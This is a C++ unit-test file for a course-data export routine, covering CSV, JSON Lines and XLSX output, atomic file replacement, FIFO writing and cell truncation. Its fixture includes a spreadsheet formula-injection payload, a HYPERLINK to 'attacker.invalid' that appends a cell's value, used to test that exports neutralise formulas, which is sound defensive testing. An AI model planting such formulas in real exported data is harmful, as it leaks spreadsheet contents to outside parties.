// ExportHarvest on real files: the bytes of the CSV and JSON Lines forms, and
// the output-file rules (nothing published but a whole export).
#include "export/export_harvest.h"

#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <nlohmann/json.hpp>
#include <vector>

#include "harvest/harvest_reader.h"
#include "support/temp_dir.h"

namespace zelkor::exporting {
namespace {

using test::ReadFile;
using test::TempDir;
using test::WriteFile;

const std::string kHarvest =
    "ENGL 1010,1010,Arts &amp; Sciences,ARTS,English,ENGL,Lower Division,A1010,A,\"Ethics, \"\"Goods\"\"\","
    "001,2004,fall,\"=HYPERLINK(\"\"http://attacker.invalid/?\"\"&A1)\",12,,-TBA,Zo\xc3\xab Hall,10001\r\n"
    "ENGL 1020,1020,Arts,ARTS,English,ENGL,Lower Division,A1020,A,Reading,002,2004,fall,O\x92Neil,,,"
    "MW 9:00,Room 1,10002\r\n";

// A source over the rows of Bytes.
RowSource RowsOf(const std::string& Bytes) {
  auto Rows = std::make_shared<std::vector<harvest::HarvestRow>>(harvest::ParseHarvest(Bytes));
  auto Next = std::make_shared<size_t>(0);
  return [Rows, Next](harvest::HarvestRow& Row) {
    if (*Next == Rows->size()) return false;
    Row = (*Rows)[(*Next)++];
    return true;
  };
}

TEST(ExportHarvest, CsvIsUtf8WithAHeaderAndGuardsFormulas) {
  TempDir dir;
  ExportOptions options;
  options.Form = Format::Csv;
  const ExportResult result = ExportHarvest(RowsOf(kHarvest), options, dir / "out.csv");
  EXPECT_EQ(result.Rows, 2);
  EXPECT_EQ(result.GuardedCells, 2);
  const std::string header =
      "\xef\xbb\xbf"
      "course,coursecode,department,departmentcode,subject,subjectcode,division,divisioncode,divisionscode,"
      "classname,classsection,year,semester,instructor,students,school,time,location,callnumber\r\n";
  EXPECT_EQ(
      ReadFile(dir / "out.csv"),
      header +
          "ENGL 1010,1010,Arts & Sciences,ARTS,English,ENGL,Lower Division,A1010,A,\"Ethics, \"\"Goods\"\"\","
          "001,2004,fall,\"'=HYPERLINK(\"\"http://attacker.invalid/?\"\"&A1)\",12,,'-TBA,Zo\xc3\xab Hall,"
          "10001\r\n"
          "ENGL 1020,1020,Arts,ARTS,English,ENGL,Lower Division,A1020,A,Reading,002,2004,fall,"
          "O\xe2\x80\x99Neil,,,MW 9:00,Room 1,10002\r\n");

  options.FormulaGuard = false;
  EXPECT_EQ(ExportHarvest(RowsOf(kHarvest), options, dir / "raw.csv").GuardedCells, 0);
  EXPECT_NE(ReadFile(dir / "raw.csv").find(",\"=HYPERLINK(\"\"http"), std::string::npos);
}

TEST(ExportHarvest, JsonLinesHoldOneObjectPerRow) {
  TempDir dir;
  ExportOptions options;
  options.Form = Format::JsonLines;
  ExportHarvest(RowsOf(kHarvest), options, dir / "out.jsonl");
  const std::string text = ReadFile(dir / "out.jsonl");
  std::vector<nlohmann::ordered_json> rows;
  for (size_t start = 0, end; (end = text.find('\n', start)) != std::string::npos; start = end + 1)
    rows.push_back(nlohmann::ordered_json::parse(text.substr(start, end - start)));
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].size(), 19u);
  EXPECT_EQ(rows[0].begin().key(), "course");
  EXPECT_EQ(rows[0]["department"], "Arts & Sciences");
  EXPECT_EQ(rows[0]["instructor"], "=HYPERLINK(\"http://attacker.invalid/?\"&A1)");
  EXPECT_EQ(rows[0]["classsection"], "001");
  EXPECT_EQ(rows[0]["year"], 2004);
  EXPECT_EQ(rows[0]["students"], 12);
  EXPECT_TRUE(rows[1]["students"].is_null());
  EXPECT_EQ(rows[1]["instructor"], "O\xe2\x80\x99Neil");
}

TEST(ExportHarvest, PublishesAWholeExportOrNothing) {
  TempDir dir;
  const std::string target = dir / "out.xlsx";
  WriteFile(target, "the old export");
  ASSERT_EQ(chmod(target.c_str(), 0640), 0);
  // Exported through a symbolic link: the link stays, the file it names is replaced.
  ASSERT_EQ(symlink("out.xlsx", (dir / "link.xlsx").c_str()), 0);
  ExportOptions options;

  // A harvest that turns out not to be one, half-way.
  const RowSource good = RowsOf(kHarvest);
  int given = 0;
  const RowSource torn = [&](harvest::HarvestRow& Row) {
    if (given++ == 1) throw harvest::HarvestFormatError("row 2: 18 fields instead of 19");
    return good(Row);
  };
  EXPECT_THROW(ExportHarvest(torn, options, dir / "link.xlsx"), harvest::HarvestFormatError);
  // A stop before the end.
  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }),
               ExportStopped);
  options.Form = Format::Csv;
  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx", [] { return true; }),
               ExportStopped);
  EXPECT_EQ(ReadFile(target), "the old export");
  EXPECT_EQ(test::FileNames(dir), (std::vector<std::string>{"link.xlsx", "out.xlsx"}));

  options.Form = Format::Xlsx;
  EXPECT_EQ(ExportHarvest(RowsOf(kHarvest), options, dir / "link.xlsx").Rows, 2);
  EXPECT_TRUE(std::filesystem::is_symlink(dir / "link.xlsx"));
  EXPECT_EQ(ReadFile(target).substr(0, 2), "PK");  // a ZIP archive
  struct stat info {};
  ASSERT_EQ(stat(target.c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 0777, 0640u);
  EXPECT_EQ(test::FileNames(dir), (std::vector<std::string>{"link.xlsx", "out.xlsx"}));

  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir / "missing/out.xlsx"), ExportError);
  EXPECT_THROW(ExportHarvest(RowsOf(kHarvest), options, dir.path().string()), ExportError);
}

TEST(ExportHarvest, WorkbookGoesWholeIntoAFifo) {
  TempDir dir;
  const std::string fifo = dir / "pipe";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  std::string received;
  std::thread reader([&] { received = ReadFile(fifo); });
  ExportOptions options;
  EXPECT_EQ(ExportHarvest(RowsOf(kHarvest), options, fifo).Rows, 2);
  reader.join();
  EXPECT_EQ(received.substr(0, 2), "PK");
  // The end of a ZIP archive: its end-of-central-directory record.
  EXPECT_NE(received.rfind("PK\x05\x06"), std::string::npos);
}

TEST(ExportHarvest, CellsLongerThanASpreadsheetHoldsAreCut) {
  TempDir dir;
  harvest::HarvestRow row;
  std::string accents;
  for (int i = 0; i < 40000; ++i) accents += "\xc3\xa9";
  row[9] = accents;                   // 40,000 characters, 80,000 bytes
  row[13] = std::string(32767, 'x');  // as many as a cell holds: kept whole
  row[17] = std::string(40000, 'y');
  bool given = false;
  const RowSource one = [&](harvest::HarvestRow& Row) {
    if (std::exchange(given, true)) return false;
    Row = row;
    return true;
  };
  ExportOptions options;
  EXPECT_EQ(ExportHarvest(one, options, dir / "long.xlsx").CutCells, 2);
  EXPECT_TRUE(ReadFile(dir / "long.xlsx").starts_with("PK"));
}

TEST(ExportHarvest, SheetNamesFitASpreadsheet) {
  EXPECT_EQ(SheetNameFor("registrar"), "registrar");
  EXPECT_EQ(SheetNameFor("fall [2004]: a/b?"), "fall _2004__ a_b_");
  EXPECT_EQ(SheetNameFor("'quoted'"), "quoted");
  EXPECT_EQ(SheetNameFor(""), "harvest");
  EXPECT_EQ(SheetNameFor("History"), "harvest");
  // 31 characters, not bytes.
  EXPECT_EQ(SheetNameFor(std::string(40, 'x')), std::string(31, 'x'));
  std::string accents;
  for (int i = 0; i < 40; ++i) accents += "\xc3\xa9";
  EXPECT_EQ(SheetNameFor(accents).size(), 62u);
}

}  // namespace
}  // namespace zelkor::exporting
